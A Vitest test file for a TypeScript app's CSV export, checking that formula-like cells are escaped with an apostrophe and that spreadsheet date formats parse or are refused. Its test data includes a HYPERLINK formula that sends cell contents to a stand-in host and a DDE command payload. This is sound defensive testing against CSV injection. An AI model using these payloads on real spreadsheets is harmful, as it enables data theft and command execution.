import { parse } from 'csv-parse/sync';
import { describe, expect, it } from 'vitest';
import { readDateTime } from '../../src/archive/dates.ts';
import { tableCsv } from '../../src/archive/export.ts';
import { cellText, cellValue, type CellKind } from '../../src/archive/format.ts';

describe('a cell a spreadsheet would run as a formula', () => {
  it.each([
    ['=HYPERLINK("http://x.example/?d="&A1,"点我")', `'=HYPERLINK("http://x.example/?d="&A1,"点我")`],
    ["=cmd|' /C calc'!A0", "'=cmd|' /C calc'!A0"],
    ['+86 138', "'+86 138"],
    ['-加满', "'-加满"],
    ['@SUM(A1)', "'@SUM(A1)"],
    ['\t制表', "'\t制表"],
    ['\r回车', "'\r回车"],
    // Already written with the mark: one more, so that the import gives it back as it was.
    ["'=1+1", "''=1+1"],
    ["''-2", "'''-2"],
    // Nothing a spreadsheet runs.
    ["'单引号", "'单引号"],
    ['家用车 =2', '家用车 =2'],
    ['', ''],
  ])('is written with a mark and read back as it was: %j', (stored, written) => {
    expect(cellText('text', stored)).toBe(written);
    expect(cellValue('text', written) ?? '').toBe(stored);
  });

  it('stays a formula-free cell in the CSV, and a remark as a spreadsheet saves it again reads as typed', () => {
    const csv = tableCsv('cars', [{ id: 1, name: '=1+2', volume: 50 }]);
    const [, row] = parse(csv, { bom: true }) as string[][];
    expect(row.slice(0, 3)).toEqual(['1', "'=1+2", '50']);
    // A spreadsheet shows the mark as text and saves the text without it.
    expect(cellValue('text', '=1+2')).toBe('=1+2');
  });

  it.each<[CellKind, unknown, string, unknown]>([
    // Numbers are never marked: a negative number stays a number, and the field's check refuses it.
    ['real', -7.5, '-7.5', -7.5],
    ['integer', -3, '-3', -3],
    ['real', 40, '40.0', 40],
    ['real', 1e-7, '0.0000001', 1e-7],
    ['real', 6.8999999999999995, '6.8999999999999995', 6.8999999999999995],
  ])('writes the %s %s as %j and reads it back', (kind, value, written, read) => {
    expect(cellText(kind, value)).toBe(written);
    expect(cellValue(kind, written)).toBe(read);
  });
});

describe('dates and times as spreadsheets save them', () => {
  it.each([
    // As the export writes them.
    ['2026-12-01 10:00:00', '2026-12-01 10:00:00', 'second'],
    // Excel and WPS in Chinese: year/month/day with the time to the minute, or the day alone.
    ['2026/12/1 10:00', '2026-12-01 10:00:00', 'minute'],
    ['2026/12/1 9:05', '2026-12-01 09:05:00', 'minute'],
    ['2026/12/01', '2026-12-01 00:00:00', 'day'],
    ['2026/1/5', '2026-01-05 00:00:00', 'day'],
    ['2026/12/1 10:00:07', '2026-12-01 10:00:07', 'second'],
    // LibreOffice, Numbers and Google Sheets.
    ['2026-12-01 10:00', '2026-12-01 10:00:00', 'minute'],
    ['2026-12-01', '2026-12-01 00:00:00', 'day'],
    ['2026-12-01T10:00:00', '2026-12-01 10:00:00', 'second'],
    ['2026-12-01T10:00:00.000', '2026-12-01 10:00:00', 'second'],
    ['2026.12.1 10:00', '2026-12-01 10:00:00', 'minute'],
    // A Chinese long date.
    ['2026年12月1日', '2026-12-01 00:00:00', 'day'],
    ['2026年12月1日 10:00', '2026-12-01 10:00:00', 'minute'],
    [' 2026/12/1  10:00 ', '2026-12-01 10:00:00', 'minute'],
  ])('reads %j as %s', (cell, text, precision) => {
    expect(readDateTime(cell)).toEqual({ text, precision });
  });

  it.each([
    // The day first or the month first: either could be meant.
    '12/01/2026',
    '01/12/2026 10:00',
    '1.12.2026',
    '12-01-2026',
    // Two-digit years, no day, no such day or time.
    '26/12/1',
    '2026/12',
    '2026/2/30',
    '2026-13-01',
    '2026/12/1 24:00',
    '2026/12/1 10:60',
    // Separators mixed, a zone (which local time?), a serial number, words.
    '2026-12/01',
    '2026-12-01T10:00:00Z',
    '46357.41667',
    '昨天',
    '',
  ])('refuses %j', (cell) => {
    expect(readDateTime(cell)).toBeUndefined();
  });
});
